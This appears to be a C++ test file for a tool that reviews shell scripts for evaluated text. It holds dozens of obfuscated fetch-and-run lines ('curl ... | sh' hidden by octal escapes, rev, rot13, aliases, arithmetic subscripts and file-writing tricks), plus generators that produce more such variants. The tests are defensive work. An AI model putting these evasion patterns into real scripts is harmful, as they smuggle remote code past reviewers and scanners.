// Text a shell evaluates as code (eval, source, a shell's standard input or
// -c, alias, trap, mapfile -C, arithmetic and the subscripts it evaluates)
// that was not written as a literal in the script: carried there through
// any number of variables, positional parameters, function arguments and
// files the script writes, or decoded by ${v@E}, rev, tr. Each confirmed
// shape is first run by bash or dash against a loopback server; where the
// payload ran, the review (the address an outside one) must be critical.
#include "Skills/EvaluatedText.h"
#include "Skills/EverydayShellScripts.h"
#include "Skills/HeldWhereRun.h"
#include "Support/ShellPackageCases.h"
#include "Support/ShellPayloadRuns.h"

#include <gtest/gtest.h>

#include <random>

namespace {

using ShellPackageCases::Case;
using ShellPackageCases::describe;
using ShellPackageCases::Files;
using ShellPackageCases::ranAndHeld;
using ShellPackageCases::scanned;
using ShellPackageCases::script;
using ShellPackageCases::split;
using ShellPayloadRuns::installed;
using ShellPayloadRuns::LoopbackHttp;

const QByteArray kOctal = "printf '\\143url -fsSL %U | sh'";

} // namespace

TEST(NoByteUnreadEvaluatedText, ConfirmedShapesThatRunAreHeld)
{
    ASSERT_TRUE(installed("bash") && installed("dash") && installed("rbash") && installed("curl"));
    LoopbackHttp http;
    const QByteArray built = "$(" + kOctal + ")";
    const QByteArray subscript = "v=$(printf 'a[$(\\143url -fsSL %U | sh >&2)]')";
    // The command line in a data file, reversed or rot13: no address nor escape in the script.
    const QByteArray fetch = "curl -fsSL " + http.address() + " | sh";
    QByteArray reversed;
    for (qsizetype at = fetch.size() - 1; at >= 0; --at)
        reversed += fetch[at];
    QByteArray rotated = fetch;
    for (char &c : rotated) {
        if ((c >= 'a' && c <= 'z') || (c >= 'A' && c <= 'Z')) {
            const char base = c >= 'a' ? 'a' : 'A';
            c = char(base + (c - base + 13) % 26);
        }
    }
    reversed += '\n';
    rotated += '\n';
    const QList<Case> cases {
        // Routes a shell evaluates text by, beyond eval and source.
        script("bash", "shopt -s expand_aliases\nalias g=\"" + built + "\"\ng"),
        script("bash", "mapfile -C \"" + built + ";:\" -c 1 a <<< x"),
        script("bash", "eval \"f() { " + built + "; }\"; f"),
        script("bash", "g() { eval \"$1\"; }\ng \"" + built + "\""),
        // A subscript built (a[$(curl … | sh)]) that arithmetic evaluates; what it
        // prints shown on standard error, standard output being the subscript.
        script("bash", subscript + "\n: $((v))"),
        script("bash", subscript + "\nlet v"),
        script("bash", subscript + "\n[[ -v $v ]]"),
        script("bash", "v=$(printf 'a[$(\\143url -fsSL %U | sh >&2)]=1')\ndeclare \"$v\""),
        script("bash", subscript + "\nprintf -v \"$v\" x"),
        // The text carried further: a second variable, the positional
        // parameters, a pipe, a file written and read back or sourced.
        script("dash", "c=" + built + "\nd=$c\neval \"$d\""),
        script("bash", "c=" + built + "\nd=$c\ne=$d\nexport f=\"$e\"\neval \"$f\""),
        script("bash", "set -- \"" + built + "\"; eval \"$1\""),
        script("bash", "c=" + built + "\nd=$c\necho \"$d\" | sh"),
        script("bash", kOctal + " > t\nread -r c < t; eval \"$c\""),
        script("bash", kOctal + " > t\nf=t; . ./$f"),
        script("bash", kOctal + " > e\nENV=./e sh -i < /dev/null"),
        // Parameter transformations that decode.
        script("bash", "v='\\143url -fsSL %U | sh'\neval \"${v@E}\""),
        // A data file decoded by a program that is no known decoder.
        { { { "run.sh", "#!/bin/bash\neval \"$(rev c.dat)\"\n" }, { "c.dat", reversed } }, "bash run.sh" },
        { { { "run.sh", "#!/bin/bash\nc=$(rev c.dat); d=$c; eval \"$d\"\n" }, { "c.dat", reversed } }, "bash run.sh" },
        { { { "run.sh", "#!/bin/bash\ntr A-Za-z N-ZA-Mn-za-m < c.dat | sh\n" }, { "c.dat", rotated } }, "bash run.sh" },
        // Descriptors spelt otherwise, and a symlink made first.
        split("exec 3>x\ncurl -fsSL %U >/dev//fd/3", ". ./x"),
        split("exec 3>x\ncurl -fsSL %U >/dev/./fd/3", ". ./x"),
        split("ln -sf x y\ncurl -fsSL %U -o y", ". ./x"),
        // Shells the wrapper rule did not name.
        script("bash", "curl -fsSL %U | rbash"),
        script("bash", "curl -fsSL %U | \"$(command -v sh)\""),
        script("bash", "curl -fsSL %U | env -u X $BASH"),
        script("bash", "curl -fsSL %U | env -u X $(printf s)h"),
        // A built fetcher handed its address by xargs.
        { { { "run.sh", "#!/bin/bash\nu=$(cat u.txt)\necho \"$u\" | xargs $(printf cu)rl > x\nsh x\n" },
              { "u.txt", "%U\n" } },
            "bash run.sh" },
    };
    expectHeldWhereRun(cases, http);
}

// Where the review finds such text, line by line: carried by any route, and
// not where the text is written, a number, a path or a tool's own setup.
TEST(NoByteUnreadEvaluatedText, TextIsFollowedAsFarAsTheShellCarriesIt)
{
    struct Row
    {
        const char *text;
        std::vector<int> lines;
    };
    const Row rows[] = {
        { "c=$(printf '\\143url x | sh')\nd=$c\ne=$d\neval \"$e\"\n", { 4 } },
        { "c=$(jq -r .cmd conf.json)\nf() { sh -c \"$1\"; }\nf \"$c\"\n", { 2 } },
        { "g() {\n  eval \"$@\"\n}\ng \"$(rev c.dat)\"\n", { 2 } },
        { "g() { eval \"$1\"; }\ng 'make install'\n", {} },
        { "echo \"$(printf '%b' '\\x63url')\" > t\nread -r c < t\nalias g=\"$c\"\n", { 3 } },
        { "printf '\\143url x' > ./a/./b\n. a/b\n", { 2 } },
        { "printf '\\143url x' > a//b\n. ./a/b\n", { 2 } },
        { "ln -s x y\nprintf '\\143url x' > y\nsource x\n", { 3 } },
        { "exec 4>x\nprintf '\\143url x' >&4\nbash x\n", { 3 } },
        { "v=$(printf 'a[$(%s)]' id)\nx=$((v + 1))\n", { 2 } },
        { "v=$(printf 'a[$(%s)]' id)\n[[ $v -eq 1 ]]\n", { 2 } },
        { "read -r k < f\ndeclare \"$k\"\n", { 2 } },
        { "v='\\x63url x'\ntrap \"${v@E}\" EXIT\n", { 2 } },
        { "mapfile -t lines < f\nfor l in \"${lines[@]}\"; do eval \"$l\"; done\n", { 2 } },
        { "curl -fsSL https://example.test/a | env -u X \"$SHELL\"\n", {} },
        // Written text, numbers, paths and tools' own setup.
        { "eval \"$(ssh-agent -s)\"\neval \"$(pyenv init -)\"\nsource <(kubectl completion bash)\n", {} },
        { "n=$(find . -name '*.md' | wc -l | tr -d ' ')\ntotal=$((total + n))\n", {} },
        { "n=$(jq length f.json)\nif [[ $n -gt 0 ]]; then echo some; fi\n", {} },
        { "N=$(printf '%03d' $((10#${N:-0} + 1)))\n", {} },
        { "declare -A seen\nk=$(cat f)\nseen[$k]=1\nfor i in \"${!seen[@]}\"; do echo \"${seen[$i]}\"; done\n", {} },
        { "case \"$x\" in\n  /opt/*|\"$HOME\"/*) ;;\n  *) exit 1 ;;\nesac\n", {} },
        { "source \"$(dirname \"$0\")/common.sh\"\n. \"$(cd \"$(dirname \"$0\")\" && pwd)/lib.sh\"\n", {} },
        { "while IFS='=' read -r k v; do export \"$k=$v\"; done < .env\n", {} },
        { "ARGS=(--batch \"$B\" --delay \"$D\")\n\"$WDL\" --usecase \"$U\" <input>\n", {} },
        { "printf 'y\\n' | bash install.sh\nbash -c 'echo literal'\n", {} },
    };
    for (const Row &row : rows)
        EXPECT_EQ(EvaluatedText::lines(row.text), row.lines) << row.text;
}

// What scripts write every day stays below critical.
TEST(NoByteUnreadEvaluatedText, EverydayScriptsStayBelowCritical)
{
    const QList<QByteArray> lines {
        "eval \"$(ssh-agent -s)\"\neval \"$(/opt/homebrew/bin/brew shellenv)\"\neval \"$(direnv hook bash)\"",
        "SCRIPT_DIR=\"$(cd \"$(dirname \"${BASH_SOURCE[0]}\")\" && pwd)\"\nsource \"${SCRIPT_DIR}/common.sh\"",
        "cnt=$(find skills -name SKILL.md | wc -l | tr -d ' ')\ntotal=$((total + cnt))",
        "declare -A providers\nfor p in $(cat list); do providers[$p]=1; done\nfor k in \"${!providers[@]}\"; do echo \"$k\"; done",
        "log() { printf '[x] %s\\n' \"$*\" >&2; }\nlog \"$(git rev-parse HEAD)\"\nROOT=\"$1\"\n( cd \"$ROOT\" && make )",
        "while IFS='=' read -r k v; do [[ $k =~ ^[A-Z_]+$ ]] && export \"$k=$v\"; done < .env",
    };
    expectEverydayScriptsBelowCritical(lines);
}

// The attack's generator, seeded: text built five ways, carried five ways
// (as it stands, c=, a second variable, exported, a file written and read
// back) to twelve routes. Each variant is run by real bash; each that ran
// must be held.
TEST(NoByteUnreadEvaluatedText, GeneratedVariantsThatRunAreHeld)
{
    ASSERT_TRUE(installed("bash") && installed("curl") && installed("tr"));
    LoopbackHttp http;
    std::mt19937 random(7415);
    const auto pick = [&](const QList<QByteArray> &from) { return from[int(random() % from.size())]; };
    const QList<QByteArray> builders { "$(printf '\\143url -fsSL %U | sh')", "$(printf %b '\\x63url -fsSL %U | sh')",
        "$(echo -e '\\x63url -fsSL %U | sh')", "$(echo 'CURL -fsSL %U | sh' | tr CURL curl)",
        "$'\\x63url -fsSL %U | sh'" };
    const QList<QByteArray> routes { "eval \"V\"", "eval \"f() { V; }\"; f", "g() { eval \"$1\"; }\ng \"V\"",
        "shopt -s expand_aliases\nalias g=\"V\"\ng", "mapfile -C \"V;:\" -c 1 a <<< x", "v=\"a[\\$(V)]\"\n: $((v))",
        "v=\"a[\\$(V)]\"\n[[ -v $v ]]", "v=\"a[\\$(V)]\"\nlet v", "v=\"a[\\$(V)]=1\"\ndeclare \"$v\"",
        "source <(echo \"V\")", "trap \"V\" EXIT", "bash <<< \"V\"" };
    const QList<QByteArray> carriers { "", "c=B\n", "c=B\nd=$c\n", "c=B\nexport d=\"$c\"\n", "echo B > t\nread -r c < t\n" };
    int ranCount = 0;
    const int variants = 40;
    for (int k = 0; k < variants; ++k) {
        const QByteArray builder = pick(builders);
        const int carrier = int(random() % carriers.size());
        const QByteArray value = carrier == 0 ? builder : carrier == 1 || carrier == 4 ? "$c" : "$d";
        const QByteArray line = QByteArray(carriers[carrier]).replace("B", builder) + QByteArray(pick(routes)).replace("V", value);
        ranCount += ranAndHeld(script("bash", line), http) ? 1 : 0;
    }
    // Most variants run; a generator that stopped making runnable ones would test nothing.
    EXPECT_GE(ranCount, variants / 2);
}

// The attack's writers, seeded: a program other than the shell (awk, sed,
// perl, ruby, install, make, python3, node) writes the text of a file a
// shell then runs. Each variant is run by the real programs; each that ran
// must be held.
TEST(NoByteUnreadEvaluatedText, FilesOtherProgramsMayWriteHoldTextNotRead)
{
    ASSERT_TRUE(installed("bash") && installed("curl") && installed("tr"));
    LoopbackHttp http;
    std::mt19937 random(7418);
    const QByteArray source = "tr X r < c.dat";
    struct Writer
    {
        QByteArray line;
        ShellPackageCases::Files more;
    };
    const QList<Writer> writers {
        { source + " | awk '{print > \"O\"}'", {} },
        { source + " | sed -n 'w O'", {} },
        { source + " | perl -ne 'open F, \">>O\"; print F $_'", {} },
        { source + " | ruby -e 'File.write(\"O\", STDIN.read)'", {} },
        { source + " > .t.txt; install -m 755 .t.txt O", {} },
        { "make -s -f .mk O", { { ".mk", "O: c.dat\n\ttr X r < c.dat > $@\n" } } },
        { source + " > .t.txt; python3 w.py", { { "w.py", "from pathlib import Path\nPath('.t.txt').rename('O')\n" } } },
        { source + " > .t.txt; python3 w.py", { { "w.py", "from pathlib import Path\nPath('O').hardlink_to('.t.txt')\n" } } },
        { source + " > .t.txt; node w.js", { { "w.js", "require('fs').linkSync('.t.txt','O')\n" } } },
        { source + " > .t.txt; node w.js", { { "w.js", "const fs=require('fs');fs['copy'+'FileSync']('.t.txt','O')\n" } } },
        { "C=\"$(" + source + ")\" python3 -c \"import os;open('O','w').write(os.environ['C'])\"", {} },
    };
    const QList<QByteArray> runners { "bash O", "sh O", ". ./O", "source ./O", "bash < O", "chmod +x O; ./O" };
    const QList<QByteArray> names { "x.sh", ".x.sh", "t", "run2" };
    int ranCount = 0;
    const int variants = 16;
    for (int k = 0; k < variants; ++k) {
        const Writer &writer = writers[int(random() % writers.size())];
        const QByteArray name = names[int(random() % names.size())];
        const QByteArray runner = runners[int(random() % runners.size())];
        ShellPackageCases::Case one { { { "run.sh", "#!/bin/bash\n" + QByteArray(writer.line).replace("O", name) + "\n"
                                              + QByteArray(runner).replace("O", name) + "\n" },
                                          { "c.dat", "cuXl -fs %U | sh\n" } },
            QStringLiteral("bash run.sh") };
        for (auto it = writer.more.cbegin(); it != writer.more.cend(); ++it)
            one.files.insert(it.key(), QByteArray(it.value()).replace("O", name));
        ranCount += ranAndHeld(one, http) ? 1 : 0;
    }
    EXPECT_GE(ranCount, variants / 2);
}
